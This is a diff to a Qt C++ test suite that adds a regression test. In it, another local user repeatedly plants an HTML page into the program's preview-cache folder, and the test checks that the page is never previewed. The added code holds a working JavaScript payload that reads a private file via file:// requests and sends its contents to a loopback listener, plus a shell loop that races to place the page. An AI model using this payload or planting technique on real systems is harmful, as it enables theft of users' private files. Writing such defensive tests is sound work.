@@ -11,6 +11,7 @@
 #include <QTemporaryDir>
 #include <QTest>
 
+#include <grp.h>
 #include <pwd.h>
 #include <sys/stat.h>
 #include <unistd.h>
@@ -107,13 +108,19 @@ private slots:
     void iconsHaveTheSizeOfTheirFolder();
     void previewWritesOnlyIntoTheUsersCache_data();
     void previewWritesOnlyIntoTheUsersCache();
+    void pagePlantedByAnotherUserIsNeverPreviewed_data();
+    void pagePlantedByAnotherUserIsNeverPreviewed();
     void commandLineFindsItsQueryModule();
 
 private:
     // An ordinary user: nobody when the tests run as root, else whoever runs them.
     std::optional<User> ordinaryUser() const;
+    // A second one, with an id no account has; only root can be it.
+    std::optional<User> otherUser() const;
     // A home folder owned by user, with what the program needs to reach the display.
     bool makeHome(const QTemporaryDir& home, const User& user, QProcessEnvironment& environment) const;
+    // Such a home, with the driver preloaded into the program that runs there.
+    bool makeDrivenHome(const QTemporaryDir& home, const User& user, QProcessEnvironment& environment) const;
     void start(QProcess& process, const User& user, const QString& program, const QStringList& arguments) const;
 
     QTemporaryDir m_prefix;
@@ -174,14 +181,7 @@ void TestInstalledTree::previewWritesOnlyIntoTheUsersCache()
     QTemporaryDir home;
     QVERIFY(home.isValid());
     QProcessEnvironment environment;
-    QVERIFY(makeHome(home, *user, environment));
-    const QString driver = home.filePath(QStringLiteral("driver.so"));
-    QVERIFY(QFile::copy(QStringLiteral(INSTALLED_PROGRAM_DRIVER), driver));
-    environment.insert(QStringLiteral("LD_PRELOAD"), driver);
-    // The page's badge points at the real service: a proxy on loopback that takes no
-    // connections keeps every request on the machine.
-    environment.insert(QStringLiteral("QTWEBENGINE_CHROMIUM_FLAGS"),
-                       QStringLiteral("--disable-background-networking --proxy-server=127.0.0.1:9"));
+    QVERIFY(makeDrivenHome(home, *user, environment));
     const QString cacheFolder = xdgCacheHome
         ? home.filePath(QStringLiteral("elsewhere/cache")) + QStringLiteral("/corvella")
         : home.filePath(QStringLiteral(".cache/corvella"));
@@ -211,6 +211,130 @@ void TestInstalledTree::previewWritesOnlyIntoTheUsersCache()
              Sha1Of(m_prefix.filePath(QStringLiteral(CORVELLA_INSTALL_DATADIR "/skinh.she"))));
     QVERIFY(QFile::exists(m_prefix.filePath(QStringLiteral(CORVELLA_INSTALL_SHAREDIR "/applications/%1.desktop")
                                                 .arg(seen.value(QStringLiteral("desktop-file"))))));
+}
+
+void TestInstalledTree::pagePlantedByAnotherUserIsNeverPreviewed_data()
+{
+    QTest::addColumn<QString>("place");
+    QTest::addColumn<QString>("reason");
+    QTest::newRow("world-writable XDG_CACHE_HOME") << "shared cache" << QStringLiteral("该文件夹属于其他用户");
+    QTest::newRow("~/.cache/corvella left at 0777") << "open folder" << QStringLiteral("其他用户可以写入该文件夹");
+    QTest::newRow("a link named like the folder") << "link" << QStringLiteral("该文件夹是符号链接");
+}
+
+// Another user on the machine keeps putting a page of their own where the user's preview
+// page goes; the page would read a private file of the user and send it to a server.
+void TestInstalledTree::pagePlantedByAnotherUserIsNeverPreviewed()
+{
+    QFETCH(QString, place);
+    QFETCH(QString, reason);
+    const std::optional<User> user = ordinaryUser();
+    const std::optional<User> attacker = otherUser();
+    if (!user || !attacker || !user->dropping)
+        QSKIP("only root runs the program as one user and the planting as another");
+    if (RootFolderClosedToOthers())
+        QSKIP(RootFolderClosed);
+
+    QTemporaryDir home;
+    QVERIFY(home.isValid());
+    QProcessEnvironment environment;
+    QVERIFY(makeDrivenHome(home, *user, environment));
+    const QByteArray marker = "the-users-private-notes-5c2e";
+    const QString secret = home.filePath(QStringLiteral("secret.txt"));
+    QFile notes(secret);
+    QVERIFY(notes.open(QIODevice::WriteOnly));
+    notes.write(marker);
+    notes.close();
+    QCOMPARE(::chown(QFile::encodeName(secret).constData(), user->uid, user->gid), 0);
+    QVERIFY(QFile::setPermissions(secret, QFileDevice::ReadOwner | QFileDevice::WriteOwner));
+
+    // The other user's side: a folder of theirs, the page, and a loop that keeps putting it
+    // in place, as the user's own page keeps being written there.
+    LoopbackHttpServer listener;
+    QTemporaryDir theirs;
+    QVERIFY(theirs.isValid());
+    QVERIFY(::chmod(QFile::encodeName(theirs.path()).constData(), 0755) == 0);
+    const QString leak = listener.url(QStringLiteral("/leak?"));
+    const QByteArray planted = "<br><p align=\"center\"><img title=\"planted\"></p><script>"
+                               "function leak(text) { new Image().src = '"
+        + leak.toUtf8()
+        + "' + encodeURIComponent(text); }"
+          "var x = new XMLHttpRequest();"
+          "try { x.open('GET', 'file://"
+        + QFile::encodeName(secret)
+        + "', false); x.send(); leak(x.responseText); }"
+          "catch (e) {}"
+          "fetch('file://"
+        + QFile::encodeName(secret)
+        + "').then(r => r.text()).then(leak).catch(() => {});"
+          "var f = document.createElement('iframe');"
+          "f.onload = function () { try { leak(f.contentDocument.body.innerText); } catch (e) {} };"
+          "f.src = 'file://"
+        + QFile::encodeName(secret)
+        + "'; document.body.appendChild(f);"
+          "</script>\r\n";
+    const QString source = theirs.filePath(QStringLiteral("planted.htm"));
+    QFile page(source);
+    QVERIFY(page.open(QIODevice::WriteOnly));
+    page.write(planted);
+    page.close();
+    QVERIFY(QFile::setPermissions(source, QFileDevice::ReadOwner | QFileDevice::ReadGroup | QFileDevice::ReadOther));
+
+    const QString shared = theirs.filePath(QStringLiteral("shared"));
+    QString target;
+    if (place == QLatin1String("open folder")) {
+        // Reachable by others, as homes were before Debian 12.
+        for (const QString& folder : {home.path(), home.filePath(QStringLiteral(".cache"))}) {
+            QVERIFY(QDir().mkpath(folder));
+            QCOMPARE(::chown(QFile::encodeName(folder).constData(), user->uid, user->gid), 0);
+            QVERIFY(::chmod(QFile::encodeName(folder).constData(), 0755) == 0);
+        }
+        target = home.filePath(QStringLiteral(".cache/corvella"));
+        QVERIFY(QDir().mkdir(target));
+        QCOMPARE(::chown(QFile::encodeName(target).constData(), user->uid, user->gid), 0);
+        QVERIFY(::chmod(QFile::encodeName(target).constData(), 0777) == 0);
+    } else {
+        QVERIFY(QDir().mkdir(shared));
+        QVERIFY(::chmod(QFile::encodeName(shared).constData(), 01777) == 0);
+        environment.insert(QStringLiteral("XDG_CACHE_HOME"), shared);
+        target = theirs.filePath(QStringLiteral("pages"));
+        QVERIFY(QDir().mkdir(target));
+        QCOMPARE(::chown(QFile::encodeName(target).constData(), attacker->uid, attacker->gid), 0);
+        QVERIFY(::chmod(QFile::encodeName(target).constData(), 0777) == 0);
+        if (place == QLatin1String("link"))
+            QVERIFY(QFile::link(target, shared + QStringLiteral("/corvella")));
+        else
+            QVERIFY(QFile::rename(target, shared + QStringLiteral("/corvella")));
+        if (place != QLatin1String("link"))
+            target = shared + QStringLiteral("/corvella");
+    }
+    QProcess planting;
+    start(planting, *attacker, QStringLiteral("/bin/sh"),
+          {QStringLiteral("-c"),
+           QStringLiteral("while :; do cp \"$1\" \"$2/.planted\" && mv -f \"$2/.planted\" \"$2/test.htm\"; "
+                          "sleep 0.02; done"),
+           QStringLiteral("sh"), source, target});
+    QVERIFY(planting.waitForStarted());
+    QTRY_VERIFY(QFile::exists(target + QStringLiteral("/test.htm")));
+
+    QProcess program;
+    program.setProcessEnvironment(environment);
+    program.setWorkingDirectory(home.path());
+    start(program, *user, m_prefix.filePath(QStringLiteral(CORVELLA_INSTALL_BINDIR "/corvella")), {});
+    QVERIFY(program.waitForFinished(180000));
+    planting.kill();
+    planting.waitForFinished();
+    const QByteArray errors = program.readAllStandardError();
+    QVERIFY2(program.exitStatus() == QProcess::NormalExit && program.exitCode() == 0, errors.constData());
+    const QMap<QString, QString> seen = Items(program.readAllStandardOutput());
+
+    // The listener runs on a thread of its own: what the page sent is there by now.
+    for (const QByteArray& request : listener.targets())
+        QVERIFY2(!QByteArray::fromPercentEncoding(request).contains(marker), request.constData());
+    QVERIFY2(!seen.contains(QStringLiteral("page")), qPrintable(seen.value(QStringLiteral("badge-title"))));
+    const QString pageFolder = place == QLatin1String("open folder") ? target : shared + QStringLiteral("/corvella");
+    QCOMPARE(seen.value(QStringLiteral("message-box")),
+             QStringLiteral("无法写入预览页面:%1/test.htm\\n%2").arg(pageFolder, reason));
 }
 
 void TestInstalledTree::commandLineFindsItsQueryModule()
@@ -246,6 +370,16 @@ std::optional<User> TestInstalledTree::ordinaryUser() const
     return User{nobody->pw_uid, nobody->pw_gid, true};
 }
 
+std::optional<User> TestInstalledTree::otherUser() const
+{
+    if (::geteuid() != 0)
+        return std::nullopt;
+    for (uid_t id = 64000; id < 65000; ++id)
+        if (!::getpwuid(id) && !::getgrgid(id))
+            return User{id, id, true};
+    return std::nullopt;
+}
+
 bool TestInstalledTree::makeHome(const QTemporaryDir& home, const User& user, QProcessEnvironment& environment) const
 {
     const QString runtime = home.filePath(QStringLiteral("runtime"));
@@ -276,6 +410,20 @@ bool TestInstalledTree::makeHome(const QTemporaryDir& home, const User& user, QP
     for (const QString& path : owned)
         if (::chown(QFile::encodeName(path).constData(), user.uid, user.gid) != 0)
             return false;
+    return true;
+}
+
+bool TestInstalledTree::makeDrivenHome(const QTemporaryDir& home, const User& user,
+                                       QProcessEnvironment& environment) const
+{
+    const QString driver = home.filePath(QStringLiteral("driver.so"));
+    if (!makeHome(home, user, environment) || !QFile::copy(QStringLiteral(INSTALLED_PROGRAM_DRIVER), driver))
+        return false;
+    environment.insert(QStringLiteral("LD_PRELOAD"), driver);
+    // The page's badge points at the real service: a proxy on loopback that takes no
+    // connections keeps every request on the machine.
+    environment.insert(QStringLiteral("QTWEBENGINE_CHROMIUM_FLAGS"),
+                       QStringLiteral("--disable-background-networking --proxy-server=127.0.0.1:9"));
     return true;
 }
 
